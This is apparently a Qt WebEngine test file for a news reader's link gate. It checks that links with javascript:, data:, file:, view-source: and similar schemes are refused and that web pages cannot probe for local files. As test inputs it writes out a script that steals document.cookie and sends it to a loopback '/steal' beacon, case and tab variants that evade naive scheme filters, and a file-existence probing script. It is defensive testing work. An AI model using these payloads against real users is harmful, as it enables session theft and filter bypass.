// Links that the browser may not show, read from a loopback feed and shown in Full Page mode
// after a page that set a cookie: none runs, none is requested, the page stays. And our scheme
// answers only our own pages: a web page cannot tell which of its files exist.
#include "core/language_manager.h"
#include "core/module_version.h"
#include "core/shared_utils.h"
#include "news/feed_channel.h"
#include "newsviews/web_status_bar.h"
#include "tests/newsviews/item_view_fixture.h"
#include "tests/support/loopback_http.h"
#include "ui/command_bar_combo_boxes.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QWebEngineCookieStore>
#include <QWebEngineProfile>

namespace {

using itemviewtest::ItemViewTest;
using itemviewtest::settleFor;
using itemviewtest::waitFor;
using testsupport::ScriptedResponse;

// Fixture for the link tests: the loopback server plays both the site with something to lose
// (/bank sets a cookie) and the listener (/steal). A script that runs shows itself twice, by a
// changed page title and by a request in the server's log. The tests store links through a real
// feed, show them, and then look for either trace.
class LinkGate : public ItemViewTest {
protected:
    void SetUp() override
    {
        // A skip or a fatal failure in the base SetUp returns only from that function, so it has
        // to be asked for here before the routes are set.
        ItemViewTest::SetUp();
        if (IsSkipped() || HasFatalFailure())
            return;
        core::InitUserAgent();
        ScriptedResponse bank;
        bank.contentType = "text/html";
        // The cookie is not HttpOnly, so document.cookie can read it; the scripts below depend on
        // that.
        bank.headers = {{"Set-Cookie", "sid=s3cret; Path=/"}};
        bank.body = "<html><head><title>bank</title></head><body><h1>Your account</h1></body></html>";
        server.on("GET", "/bank", bank);
        ScriptedResponse beacon;
        beacon.contentType = "image/gif";
        server.on("GET", "/steal", beacon);
    }
    void TearDown() override
    {
        // TearDown also runs after a skipped SetUp, when there may be no browser. The cookies go
        // before the base class takes its turn, while the page and its profile can still be
        // reached.
        if (HasBrowser())
            page()->profile()->cookieStore()->deleteAllCookies();
        ItemViewTest::TearDown();
    }
    bool HasBrowser() const { return browser && view() && view()->HasBrowser(); }

    QString web(const std::string& path) const { return QString::fromStdString(server.url(path)); }
    int beaconHits() const
    {
        // Compares the path without its query, so /steal?file, /steal?data and /steal?sid=s3cret
        // each count as one hit.
        int n = 0;
        for (const auto& r : server.requests())
            n += r.path == "/steal";
        return n;
    }
    QString statusText() const { return browser->GetStatusBar()->StatusText().trimmed(); }

    // The feed's items as the refresh stores them: read by the feed reader from the server.
    QList<int> storeFeed(const QStringList& links)
    {
        // Links are HTML-escaped because they hold quotes and script tags, which would otherwise
        // break the XML or be read as markup.
        QString xml = QStringLiteral("<?xml version=\"1.0\" encoding=\"utf-8\"?><rss version=\"2.0\"><channel>"
                                     "<title>Links</title><link>%1</link>")
                          .arg(web("/").toHtmlEscaped());
        // Each item gets its own guid, g0, g1 and so on, so links that differ only in letter case
        // stay separate items. The two-argument arg() fills both places in one pass, so a percent
        // sign inside a link is not taken for a placeholder.
        for (int i = 0; i < links.size(); ++i)
            xml += QStringLiteral("<item><title>item %1</title><link>%2</link><guid>g%1</guid></item>")
                       .arg(QString::number(i), links[i].toHtmlEscaped());
        xml += QStringLiteral("</channel></rss>");
        ScriptedResponse feed;
        feed.contentType = "application/rss+xml";
        feed.body = xml.toStdString();
        server.on("GET", "/feed.xml", feed);
        news::FeedChannel channel;
        EXPECT_EQ(news::ParseFeedFromUrl(web("/feed.xml"), channel, false), 0);
        QList<int> ids;
        // Rows are inserted in the channel's item order, and the ids come back in that order; the
        // first test pairs ids with links by position.
        for (const news::FeedItem* item = channel.FirstItem(); item; item = item->Next()) {
            Item row;
            row.title = sql(item->title);
            row.link = sql(item->link);
            ids << insertNews(channelId, row);
        }
        return ids;
    }

    testsupport::LoopbackHttpServer server;
};

TEST_F(LinkGate, LinksOfOtherSchemesRunNothingAndLeaveTheShownPage)
{
    const QString steal = web("/steal");
    // The payload leaves two traces: the title becomes the cookie, and /steal is requested with
    // the cookie as its query. void() makes the result undefined, since a javascript: address that
    // yields a string would replace the document.
    const QString js = QStringLiteral("void(document.title=document.cookie,new Image().src='%1?'+document.cookie)").arg(steal);
    // A local page that calls the beacon when opened; its query, ?file, tells in the server's log
    // which entry got through.
    const QString evil = home().path(QStringLiteral("evil.html"));
    ASSERT_TRUE(testsupport::writeFile(evil, QStringLiteral("<script>new Image().src='%1?file'</script>").arg(steal).toUtf8()));
    // URL parsers ignore the case of a scheme, drop leading spaces and remove tabs inside the
    // address, so the first five entries all mean javascript: to an engine. A plain comparison of
    // the text's beginning would miss four of them.
    const QStringList refused{
        QStringLiteral("javascript:") + js,
        QStringLiteral("JAVASCRIPT:") + js,
        QStringLiteral("JaVaScRiPt:") + js,
        QStringLiteral(" javascript:") + js,
        QStringLiteral("java\tscript:") + js,
        QStringLiteral("vbscript:msgbox(document.cookie)"),
        QStringLiteral("data:text/html,<script>new Image().src='%1?data'</script>").arg(steal),
        QUrl::fromLocalFile(evil).toString(),
        QStringLiteral("blob:%1/0a1b2c3d-0000-4000-8000-000000000000").arg(web("")),
        QStringLiteral("filesystem:%1/temporary/steal").arg(web("")),
        QStringLiteral("view-source:%1?view-source").arg(steal),
        QStringLiteral("chrome://version/"),
        QStringLiteral("about:version"),
        QStringLiteral("zemtu://temp/../config/HtmlPage01.htm"),
    };
    QStringList links{web("/bank")};
    links += refused;
    const QList<int> ids = storeFeed(links);
    // A dropped item would shift the pairing of ids and links and leave some address untested, so
    // the test stops here.
    ASSERT_EQ(ids.size(), links.size());

    ASSERT_TRUE(show(ids[0], newsviews::BROWSER_MODE_FULL_PAGE));
    const QString bank = view()->LocationUrl();
    ASSERT_EQ(bank, web("/bank"));
    // The title comes from the loaded document, so this wait makes sure the page is really there,
    // not just its address, before the first refused link.
    ASSERT_TRUE(waitFor([&] { return view()->Browser()->title() == QLatin1String("bank"); }, 5000));
    // Starts at 1 because ids[0] is the bank page itself, which must stay shown throughout.
    for (int i = 1; i < ids.size(); ++i) {
        const news::RSSNews item = readItem(ids[i]);
        SCOPED_TRACE(item.link.toStdString());
        // Puts the window text back to the bank address, so the check below judges this item
        // alone.
        view()->SetWindowText(bank);
        controllers.current->ShowItem(item);
        // (The engine's address has its scheme in lower case.)
        const QString said = newsviews::RefusedAddressText(item.link);
        EXPECT_TRUE(waitFor([&] { return statusText().compare(said, Qt::CaseInsensitive) == 0; }, 5000))
            << statusText().toStdString();
        // Absence can't be waited for, so the engine gets time to do whatever it might have
        // started before the page is checked.
        settleFor(300);
        EXPECT_EQ(view()->LocationUrl(), bank);
        EXPECT_EQ(view()->WindowText(), bank);
        EXPECT_EQ(view()->Browser()->title(), QStringLiteral("bank"));
        EXPECT_EQ(controllers.current->mode, newsviews::BROWSER_MODE_FULL_PAGE);
    }
    // Requests reach the server after the script that made them, so the log is read only after a
    // further pause.
    settleFor(500);
    EXPECT_EQ(beaconHits(), 0);
    render(QStringLiteral("link_gate_refused"));

    // The text names the address, cut short, from the language pack.
    EXPECT_TRUE(newsviews::RefusedAddressText(refused[0]).startsWith(LoadText(31104).section(QLatin1Char('%'), 0, 0)));
    // This javascript: address alone is over 90 characters long, so the bound holds only if the
    // text shortens it.
    EXPECT_LT(newsviews::RefusedAddressText(refused[0]).size(), LoadText(31104).size() + 90);

    // The same payload as the page's own script does reach the beacon with the cookie: the
    // table above would have seen a leak.
    page()->runJavaScript(js);
    // The count was zero just before, so exactly one hit is this script's. It also overwrites the
    // title, which is why it runs after the checks that expect "bank".
    EXPECT_TRUE(waitFor([&] { return beaconHits() == 1; }, 5000));
    for (const auto& r : server.requests()) {
        if (r.path == "/steal") {
            EXPECT_EQ(r.target, "/steal?sid=s3cret");
        }
    }
}

TEST_F(LinkGate, RefusedAddressesFromTheAddressBoxAndTheEngineItself)
{
    // A feed with one link is enough here: the bank page is the starting point that all three
    // attempts must leave in place.
    ASSERT_TRUE(show(storeFeed({web("/bank")}).front(), newsviews::BROWSER_MODE_FULL_PAGE));
    const QString bank = view()->LocationUrl();
    // Every way into the engine passes the gate: the pane's address box, the view's own load
    // and a page's own move of its main frame.
    shell::CComboUrlAddress* address = browser->GetAddressBox();
    ASSERT_TRUE(address);
    // Had this run, the title would read "typed"; the title check at the end covers it.
    address->setEditText(QStringLiteral("javascript:document.title='typed'"));
    browser->OnGoToAddress();
    // navigate() reports the refusal by returning false. The script's move on the next line starts
    // inside the page and has no return value to check, so it is judged by the address and the
    // status text.
    EXPECT_FALSE(view()->Browser()->navigate(QUrl(QStringLiteral("view-source:") + bank)));
    page()->runJavaScript(QStringLiteral("location.href = 'view-source:%1'").arg(bank));
    settleFor(700);
    EXPECT_EQ(view()->LocationUrl(), bank);
    EXPECT_EQ(view()->Browser()->title(), QStringLiteral("bank"));
    EXPECT_EQ(statusText(), newsviews::RefusedAddressText(QStringLiteral("view-source:") + bank));
}

// A web page asks for files of our scheme that exist and that do not, as images, frames and
// fetches, and as the main frame by a link and a redirect.
TEST_F(LinkGate, WebPagesCannotTellWhichOfOurFilesExist)
{
    const QString temp = core::GetTempFolder();
    ASSERT_FALSE(temp.isEmpty());
    ASSERT_TRUE(testsupport::writeFile(temp + QStringLiteral("probe.png"),
                                       QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==")));
    ASSERT_TRUE(testsupport::writeFile(temp + QStringLiteral("probe.htm"),
                                       "<html><body><img id=i src=\"zemtu://temp/probe.png\"></body></html>"));
    // Our own page shows the existing image: the files are there to be found.
    view()->Browser()->navigate(QUrl(QStringLiteral("zemtu://temp/probe.htm")));
    // A broken image also reports complete, but with naturalWidth 0, so the width of 1 is what
    // proves that the file was served.
    ASSERT_TRUE(waitFor([&] { return evalInPage(QStringLiteral("(function(){var i=document.getElementById('i');"
                                                               "return !!i && i.complete && i.naturalWidth;})()"))
                                         .toInt() == 1; }, 10000));

    ScriptedResponse probe;
    probe.contentType = "text/html";
    // Each probe() call adds 3 to pending, for image, frame and fetch, and done() counts down. All
    // four calls finish before a callback can run, so pending climbs to 12 and the title is
    // written once the last answer is in. A frame that stays silent is recorded as "no event"
    // after 4 seconds, so it can't hold up the result.
    probe.body = R"(<html><head><title>probe</title></head><body><script>
var seen = {}, pending = 0;
function done(key, what) { seen[key] = what; if (--pending === 0) document.title = JSON.stringify(seen); }
function probe(tag, name) {
  var url = 'zemtu://temp/' + name;
  pending += 3;
  var img = new Image();
  img.onload = function () { done(tag + ' img', 'load ' + img.naturalWidth); };
  img.onerror = function () { done(tag + ' img', 'error'); };
  img.src = url;
  var frame = document.createElement('iframe');
  var t0 = setTimeout(function () { done(tag + ' frame', 'no event'); }, 4000);
  frame.onload = function () {
    clearTimeout(t0);
    var inside;
    try { inside = String(frame.contentWindow.length) + ' ' + String(frame.contentDocument); } catch (e) { inside = 'denied'; }
    done(tag + ' frame', 'load ' + inside);
  };
  frame.src = url;
  document.body.appendChild(frame);
  fetch(url).then(function (r) { done(tag + ' fetch', 'answer ' + r.status); },
                  function (e) { done(tag + ' fetch', 'failed ' + e.name + ' ' + e.message); });
}
probe('existing', 'probe.png');
probe('existing page', 'probe.htm');
probe('missing', 'missing.png');
probe('missing page', 'missing.htm');
</script></body></html>)";
    server.on("GET", "/probe", probe);
    view()->SetWindowText(web("/probe"));
    view()->Browser()->navigate(QUrl(web("/probe")));
    // The page's own script keeps what it saw; it tells through its title.
    ASSERT_TRUE(waitFor([&] { return view()->Browser()->title().startsWith(QLatin1Char('{')); }, 15000))
        << view()->Browser()->title().toStdString();
    const QVariantMap seen = QJsonDocument::fromJson(view()->Browser()->title().toUtf8()).object().toVariantMap();
    // Four names asked for in three ways make 12 answers. A missing key would read as an empty
    // value below and could match another missing one.
    ASSERT_EQ(seen.size(), 12) << view()->Browser()->title().toStdString();
    // Compares files with the same extension, png with png and htm with htm, so that existence is
    // the only difference between the two.
    for (const char* kind : {"img", "frame", "fetch"}) {
        SCOPED_TRACE(kind);
        const QString k = QString::fromLatin1(kind);
        EXPECT_EQ(seen.value(QStringLiteral("existing ") + k), seen.value(QStringLiteral("missing ") + k));
        EXPECT_EQ(seen.value(QStringLiteral("existing page ") + k), seen.value(QStringLiteral("missing page ") + k));
        EXPECT_FALSE(seen.value(QStringLiteral("existing ") + k).toString().isEmpty());
    }
    // Equal answers would also come from two loads, so this pins the shared answer for images to a
    // refusal.
    EXPECT_EQ(seen.value(QStringLiteral("existing img")).toString(), QStringLiteral("error"));

    // Nor does a page take the view there: not by a link, not by a redirect of the program's
    // own load, even one that leaves a page of ours.
    ASSERT_TRUE(testsupport::writeFile(temp + QStringLiteral("target.htm"), "<html><body><p id=t>ours</p></body></html>"));
    ScriptedResponse redirect;
    redirect.status = 302;
    redirect.headers = {{"Location", "zemtu://temp/target.htm"}};
    server.on("GET", "/redirect", redirect);
    ScriptedResponse linking;
    linking.contentType = "text/html";
    linking.body = "<html><head><title>links</title></head><body><a id=l href=\"zemtu://temp/target.htm\">ours</a></body></html>";
    server.on("GET", "/links", linking);
    view()->Browser()->navigate(QUrl(web("/links")));
    ASSERT_TRUE(waitFor([&] { return view()->Browser()->title() == QLatin1String("links"); }, 10000));
    page()->runJavaScript(QStringLiteral("document.getElementById('l').click()"));
    settleFor(1000);
    EXPECT_EQ(view()->LocationUrl(), web("/links"));
    // The redirect is tried from a web page and from a page of ours, since the page being left
    // could change how the load is judged.
    for (const char* from : {"/links", "zemtu://temp/probe.htm"}) {
        SCOPED_TRACE(from);
        // "/links" becomes a server address; the zemtu: address is used as it stands.
        const QUrl start(QString::fromLatin1(from).startsWith(QLatin1Char('/')) ? web(from) : QString::fromLatin1(from));
        view()->Browser()->navigate(start);
        // Waits until loading has ended, so the redirect starts from a settled page and not in the
        // middle of the previous load.
        ASSERT_TRUE(waitFor([&] { return view()->LocationUrl() == start.toString() && !page()->isLoading(); }, 10000));
        view()->Browser()->navigate(QUrl(web("/redirect")));
        settleFor(1500);
        // Only the forbidden address is ruled out, not where the view ends up. The next check
        // looks for the element with id t, which would give the target away even under another
        // address.
        EXPECT_NE(view()->LocationUrl(), QStringLiteral("zemtu://temp/target.htm"));
        EXPECT_EQ(evalInPage(QStringLiteral("document.getElementById('t') ? 1 : 0")).toInt(), 0);
    }
}

} // namespace
